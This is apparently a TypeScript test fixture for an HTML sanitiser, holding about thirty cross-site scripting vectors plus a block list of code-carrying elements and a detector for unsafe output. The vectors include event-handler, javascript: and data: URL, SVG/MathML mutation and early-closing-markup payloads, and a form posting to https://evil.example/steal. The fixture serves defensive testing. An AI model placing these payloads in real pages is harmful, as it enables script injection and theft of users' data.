/**
 * HTML a hostile server reply might carry, for the sanitiser tests: each
 * vector would call `window.__hostileRan()` (or load something from outside)
 * if any of it survived. Script tags, event handlers, `javascript:` and
 * `data:` addresses, SVG and MathML payloads, `srcdoc`, styles, and markup
 * that re-forms into something else when the clean text is parsed again.
 */

export const HOSTILE_SENTINEL = '__hostileRan';

const run = `window.${HOSTILE_SENTINEL}()`;

export const HOSTILE_HTML_VECTORS: readonly (readonly [name: string, html: string])[] = [
  ['a script element', `<p>a</p><script>${run}</script>`],
  ['an image error handler', `<img src="x" onerror="${run}">`],
  ['an unquoted handler on broken markup', `<img src=x onerror=${run}//`],
  ['a svg load handler', `<svg onload="${run}"><circle r="1"></circle></svg>`],
  ['a script inside svg', `<svg><script>${run}</script></svg>`],
  ['a javascript: link', `<a href="javascript:${run}">x</a>`],
  ['a javascript: link in mixed case and spaces', `<a href="  JaVaScRiPt:${run}">x</a>`],
  ['a javascript: link with an encoded tab', `<a href="jav&#x09;ascript:${run}">x</a>`],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: page link', `<a href="data:text/html,&lt;script&gt;${run}&lt;/script&gt;">x</a>`],
  ['a data: svg picture', `<img src="data:image/svg+xml,&lt;svg onload='${run}'&gt;">`],
  ['a frame with a javascript: source', `<iframe src="javascript:${run}"></iframe>`],
  ['a frame with srcdoc', `<iframe srcdoc="&lt;script&gt;${run}&lt;/script&gt;"></iframe>`],
  ['an object and an embed', `<object data="data:text/html,x"></object><embed src="data:text/html,x">`],
  ['a svg link by xlink:href', `<svg><a xlink:href="javascript:${run}"><text>x</text></a></svg>`],
  ['a svg animation that sets a link', `<svg><a><animate attributeName="href" values="javascript:${run}"></animate><text>x</text></a></svg>`],
  ['a MathML link', `<math href="javascript:${run}"><mi>x</mi></math>`],
  ['MathML namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`],
  ['a svg style that closes early', `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`],
  ['a noscript that closes early', `<noscript><p title="</noscript><img src=x onerror=${run}>"></p></noscript>`],
  ['a comment that closes early', `<!--><img src=x onerror=${run}>-->`],
  ['a split script tag', `<<script>script>${run}<</script>/script>`],
  ['a style with an outside address', '<style>@import "https://evil.example/x.css";</style><div style="background:url(https://evil.example/x)">y</div>'],
  ['a style with a javascript: address', `<div style="background-image:url(javascript:${run})">y</div>`],
  ['a form posting away', `<form action="https://evil.example/steal"><input name="a"><button formaction="javascript:${run}">go</button></form>`],
  ['a focus handler with autofocus', `<input autofocus onfocus="${run}">`],
  ['a details toggle handler', `<details open ontoggle="${run}"><summary>s</summary></details>`],
  ['a body load handler', `<body onload="${run}"><p>b</p></body>`],
  ['a template holding a payload', `<template><img src=x onerror="${run}"></template>`],
  ['a meta refresh and a base', `<meta http-equiv="refresh" content="0;url=javascript:${run}"><base href="https://evil.example/">`],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
];

/** Elements that may carry or load code, none of which may come out of a sanitiser. */
export const HOSTILE_ELEMENTS = ['script', 'iframe', 'frame', 'object', 'embed', 'style', 'link', 'meta', 'base', 'template', 'noscript', 'animate', 'set', 'foreignobject'];

/** Why an element of a sanitiser's output (parsed again, as a page parses it) is unsafe, or null when it is not. */
export function unsafeElement(element: Element): string | null {
  const tag = element.localName.toLowerCase();
  if (HOSTILE_ELEMENTS.includes(tag)) return `<${tag}>`;
  for (const attribute of Array.from(element.attributes)) {
    const name = attribute.name.toLowerCase();
    if (name.startsWith('on')) return `${tag}[${name}]`;
    if (['srcdoc', 'action', 'formaction', 'xlink:href'].includes(name)) return `${tag}[${name}]`;
    // eslint-disable-next-line no-control-regex
    const value = attribute.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
    if (/^(?:javascript|vbscript):/.test(value) || value.startsWith('data:text')) return `${tag}[${name}=${value.slice(0, 30)}]`;
    // A picture's SVG runs no script (an image is a static document); anywhere else it is a page.
    if (value.startsWith('data:image/svg') && !(tag === 'img' && name === 'src')) return `${tag}[${name}=${value.slice(0, 30)}]`;
    if (name === 'style' && /url\(|expression\(|@import/.test(value)) return `${tag}[style]`;
  }
  return null;
}
